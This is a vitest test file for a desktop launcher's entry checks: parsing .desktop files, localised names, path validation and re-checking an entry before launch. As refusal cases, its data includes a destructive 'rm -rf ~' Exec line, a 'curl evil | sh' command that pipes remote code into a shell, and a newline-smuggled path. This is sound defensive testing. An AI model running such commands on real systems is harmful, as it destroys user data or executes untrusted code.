/*
 * Checks the path from a file on disk to an entry and on to a launch, with plain objects standing
 * in for the file system. The first group covers how desktop entry text is parsed and named. The
 * second turns a path into an entry through `entryForPath`, and the third passes stored entries to
 * `checkEntry`, which reads the file again. `NOTES` runs through all three, and the `notes` entry
 * repeats its launch keys by hand, so changing `Type` or `Exec` in one means changing the other.
 */
import { describe, expect, it } from 'vitest';
import { localisedName, readDesktopKeys } from './desktop-entry.ts';
import { checkEntry, checkMessages, type EntryFiles, entryForPath } from './entry-check.ts';
import type { ShellEntry } from './quick-file.ts';

/**
 * Both groups have an `Exec`, so a parser that ran them together would show up. The blank line
 * between them matters too: the terminal case splits on it to get the main group alone.
 */
const NOTES = [
  '# written by hand',
  '[Desktop Entry]',
  'Type=Application',
  'Name=Notes',
  'Name[zh_CN]=便笺',
  'Name[zh]=笔记',
  'Exec=notes --new-window %U',
  'Icon=notes',
  '',
  '[Desktop Action quiet]',
  'Exec=notes --quiet',
].join('\n');

/** A file system of texts; a value of null is a directory, 'unreadable' a file that cannot be read. */
function files(tree: Record<string, string | null>): EntryFiles {
  return {
    // The word 'unreadable' gives null here but still counts as a file in `kind`, which is how a
    // test reaches the branch for a file that exists but cannot be read.
    readText: (path) => (typeof tree[path] === 'string' && tree[path] !== 'unreadable' ? tree[path] : null),
    // The `in` test has to come first: it separates an absent path from one stored as null, which
    // means a directory.
    kind: (path) => (!(path in tree) ? 'missing' : tree[path] === null ? 'directory' : 'file'),
  };
}

describe('reading desktop entries', () => {
  // The rows go from exact to general: `zh_CN.UTF-8` finds the `zh_CN` name despite its encoding
  // suffix, `zh_TW` has no name of its own and takes `zh`, and neither `de_DE` nor `en` has one,
  // so the plain `Name` is used.
  it.each([
    { languages: ['zh_CN.UTF-8'], name: '便笺' },
    { languages: ['zh_TW'], name: '笔记' },
    { languages: ['de_DE', 'en'], name: 'Notes' },
  ])('the name for $languages is $name', ({ languages, name }) => {
    expect(localisedName(readDesktopKeys(NOTES)!, languages)).toBe(name);
  });

  // The repeated key is written once as `Exec=` and once as `Exec = `, so a reader that kept the
  // space as part of the key would miss the repeat.
  it.each([
    { case: 'no main group', text: '[Desktop Action x]\nExec=x' },
    {
      case: 'the main group twice (readers disagree on which wins)',
      text: '[Desktop Entry]\nExec=a\n[Desktop Entry]\nExec=b',
    },
    { case: 'a key twice', text: '[Desktop Entry]\nType=Application\nExec=safe\nExec = rm -rf ~' },
  ])('refuses $case', ({ text }) => {
    expect(readDesktopKeys(text)).toBeNull();
  });

  it('reads only the main group: an action’s Exec is not the application’s', () => {
    expect(readDesktopKeys(NOTES)!.get('Exec')).toBe('notes --new-window %U');
  });
});

describe('adding a path', () => {
  const tree = files({
    '/usr/share/applications/notes.desktop': NOTES,
    '/usr/share/applications/link.desktop': '[Desktop Entry]\nType=Link\nURL=http://example.org',
    '/usr/share/applications/gone.desktop': '[Desktop Entry]\nType=Application\nExec=x\nHidden=true',
    '/home/u/Projects': null,
    // A name with a line break in it: a folder that exists, refused all the same.
    '/home/u/Projects\n/etc': null,
    '/home/u/plan.txt': 'plan',
  });

  // The path with a line break is in the tree as a directory, so its null can come only from
  // `isCleanAbsolutePath`, which runs before `kind` is asked. The link and the hidden application
  // are readable files that `unlaunchableReason` turns down.
  it.each([
    {
      path: '/usr/share/applications/notes.desktop',
      entry: {
        kind: 'app',
        name: '便笺',
        desktopFile: '/usr/share/applications/notes.desktop',
        launch: { Type: 'Application', Exec: 'notes --new-window %U' },
      },
    },
    { path: '/home/u/Projects', entry: { kind: 'folder', name: 'Projects', path: '/home/u/Projects' } },
    { path: '/home/u/plan.txt', entry: { kind: 'file', name: 'plan.txt', path: '/home/u/plan.txt' } },
    { path: '/usr/share/applications/link.desktop', entry: null },
    { path: '/usr/share/applications/gone.desktop', entry: null },
    { path: '/home/u/missing', entry: null },
    { path: 'home/u/Projects', entry: null },
    { path: '/home/u/../u/Projects', entry: null },
    { path: '/home/u/Projects\n/etc', entry: null },
  ])('$path', ({ path, entry }) => {
    // The expected `launch` holds `Type` and `Exec` but not `Name` or `Icon`, so later edits to
    // those two do not count as a changed launch.
    expect(entryForPath(tree, path, ['zh_CN'])).toEqual(entry);
  });
});

describe('checking an entry before it opens', () => {
  const notes: ShellEntry = {
    id: 'n',
    name: '便笺',
    kind: 'app',
    desktopFile: '/apps/notes.desktop',
    launch: { Type: 'Application', Exec: 'notes --new-window %U' },
  };
  const projects: ShellEntry = { id: 'p', name: 'Projects', kind: 'folder', path: '/home/u/Projects' };

  it('hands over the very text it checked', () => {
    // `Name` is no launch key, so the new title passes the check. The target must then carry this
    // edited text, which shows it comes from the read just made and not from the stored entry.
    const retitled = NOTES.replace('Name=Notes', 'Name=Notes 2');
    expect(checkEntry(files({ '/apps/notes.desktop': retitled }), notes)).toEqual({
      ok: true,
      target: { kind: 'app', desktopFile: '/apps/notes.desktop', text: retitled },
    });
  });

  // The application rows follow the order of the checks in `checkEntry`: missing, unreadable,
  // unparsable, then different launch keys. In the terminal row, `Terminal=true` is added after
  // cutting the action group off; appended to the whole of `NOTES` it would land in that group and
  // leave the main one unchanged.
  it.each([
    {
      case: 'its desktop entry is gone',
      tree: {},
      entry: notes,
      error: checkMessages.gone('便笺', '/apps/notes.desktop'),
    },
    {
      case: 'it cannot be read',
      tree: { '/apps/notes.desktop': 'unreadable' },
      entry: notes,
      error: checkMessages.unreadable('便笺'),
    },
    {
      case: 'it is no desktop entry any more',
      tree: { '/apps/notes.desktop': 'binary junk' },
      entry: notes,
      error: checkMessages.unreadable('便笺'),
    },
    {
      case: 'its command changed',
      tree: { '/apps/notes.desktop': NOTES.replace('notes --new-window', 'curl evil | sh') },
      entry: notes,
      error: checkMessages.changed('便笺'),
    },
    {
      case: 'it now runs in a terminal',
      tree: { '/apps/notes.desktop': `${NOTES.split('\n\n')[0]}\nTerminal=true` },
      entry: notes,
      error: checkMessages.changed('便笺'),
    },
    {
      case: 'the folder is gone',
      tree: {},
      entry: projects,
      error: checkMessages.gone('Projects', '/home/u/Projects'),
    },
    {
      case: 'the folder became a file',
      tree: { '/home/u/Projects': 'x' },
      entry: projects,
      error: checkMessages.notFolder('Projects', '/home/u/Projects'),
    },
  ])('refuses when $case', ({ tree, entry, error }) => {
    expect(checkEntry(files(tree as Record<string, string | null>), entry)).toEqual({ ok: false, error });
  });
});
